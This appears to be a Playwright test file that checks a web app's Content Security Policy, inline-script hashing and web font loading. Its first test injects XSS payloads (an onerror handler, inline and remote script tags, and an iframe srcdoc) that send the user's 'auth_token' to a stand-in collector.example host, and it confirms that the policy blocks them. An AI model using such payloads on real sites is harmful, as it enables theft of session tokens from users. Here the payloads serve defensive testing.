import path from 'node:path';
import { pathToFileURL } from 'node:url';
import type { Page, Request } from '@playwright/test';
import { currentPage, expect, signIn, test } from './fixtures';

const LOGIN = '**/main/AccountAPI/GetLoginUserByMobile';
/** Where a smuggled script would send what it found. */
const COLLECTOR = 'https://collector.example';
const SEND_TOKEN = `fetch('${COLLECTOR}/?t=' + localStorage.getItem('auth_token'))`;

/** The official's name as the sign-in answer gives it, replaced by the given value. */
async function nameFromBackEnd(page: Page, value: string): Promise<void> {
  await page.route(LOGIN, async (route) => {
    const answer = await route.fetch();
    const body = (await answer.text()).replace(
      '"FullName":"Inder Inspector"',
      `"FullName":${JSON.stringify(value)}`,
    );
    await route.fulfill({ response: answer, body });
  });
}

/** Every request that reaches the collector; it would answer each one. */
async function collector(page: Page): Promise<Request[]> {
  const reached: Request[] = [];
  await page.route(`${COLLECTOR}/**`, (route) => {
    reached.push(route.request());
    return route.fulfill({ contentType: 'text/javascript', body: SEND_TOKEN });
  });
  return reached;
}

test.describe('the content security policy', () => {
  // Angular draws a back-end value as text. If anything ever drew one as markup (a plugin, a
  // library's own innerHTML, a script tag of the map client's), the policy is the wall that
  // is left: here a value is drawn as markup the way such a library would, scripts and all.
  for (const [kind, value, directive] of [
    ['an inline handler', `<img src="x" onerror="${SEND_TOKEN}">`, 'script-src-attr'],
    ['an inline script', `<script>${SEND_TOKEN}</script>`, 'script-src-elem'],
    ['a script from elsewhere', `<script src="${COLLECTOR}/steal.js"></script>`, 'script-src-elem'],
    [
      'a framed script',
      `<iframe srcdoc="<script>top.${SEND_TOKEN}</script>"></iframe>`,
      'script-src-elem',
    ],
  ]) {
    test(`${kind} in a back-end value is refused and sends nothing`, async ({
      page,
      policyViolations,
    }) => {
      const reached = await collector(page);
      await nameFromBackEnd(page, value);
      await signIn(page, 'inspector');
      const name = currentPage(page, 'app-login-selection-screen').locator('.official b');
      // The first wall: the name is shown as the text it is.
      await expect(name).toHaveText(value);

      await name.evaluate((element) => {
        element.append(document.createRange().createContextualFragment(element.textContent));
      });
      await expect.poll(() => policyViolations.map((v) => v.directive)).toContain(directive);
      expect(await page.evaluate(() => localStorage.getItem('auth_token'))).toBe(
        'local-token-inspector',
      );
      // A refused script sends nothing, now or a moment later.
      await page.waitForTimeout(300);
      expect(reached.map((request) => request.url())).toEqual([]);
      policyViolations.length = 0;
    });
  }

  test('an inline script of the page runs only when its hash was taken with the page', async ({
    page,
    policyViolations,
  }) => {
    const script = pathToFileURL(path.join(process.cwd(), 'scripts/content-policy.mjs')).href;
    const { withPolicy, readSettings } = (await import(script)) as {
      withPolicy(html: string, settings: unknown): string;
      readSettings(): unknown;
    };
    const written = withPolicy(
      '<!doctype html><html><head><meta charset="utf-8"><title>probe</title>' +
        "<script>\r\n  window.ran = ['in the head'];\r\n</script></head>" +
        "<body><script>window.ran.push('in the body')</script></body></html>",
      readSettings(),
    );
    const later = written.replace('</body>', "<script>window.ran.push('added later')</script>");
    await page.route('**/policy-probe', (route) =>
      route.fulfill({ contentType: 'text/html', body: later }),
    );
    await page.goto('/policy-probe');
    expect(await page.evaluate(() => (window as unknown as { ran: string[] }).ran)).toEqual([
      'in the head',
      'in the body',
    ]);
    await expect.poll(() => policyViolations.map((v) => v.directive)).toEqual(['script-src-elem']);
    policyViolations.length = 0;
  });

  test("the web font's stylesheet is let in and switched on once it has arrived", async ({
    page,
  }) => {
    await page.route('https://fonts.googleapis.com/css2?*', (route) =>
      route.fulfill({
        contentType: 'text/css',
        body: "@font-face { font-family: 'Arimo'; src: url(https://fonts.gstatic.com/arimo.woff2); }",
      }),
    );
    await page.route('https://fonts.gstatic.com/**', (route) => route.fulfill({ status: 404 }));
    await page.goto('/');
    await expect(
      currentPage(page, 'app-transportlogin-screen').getByLabel('Username'),
    ).toBeVisible();
    await expect(page.locator('link[data-web-font]')).toHaveAttribute('media', 'all');
  });
});
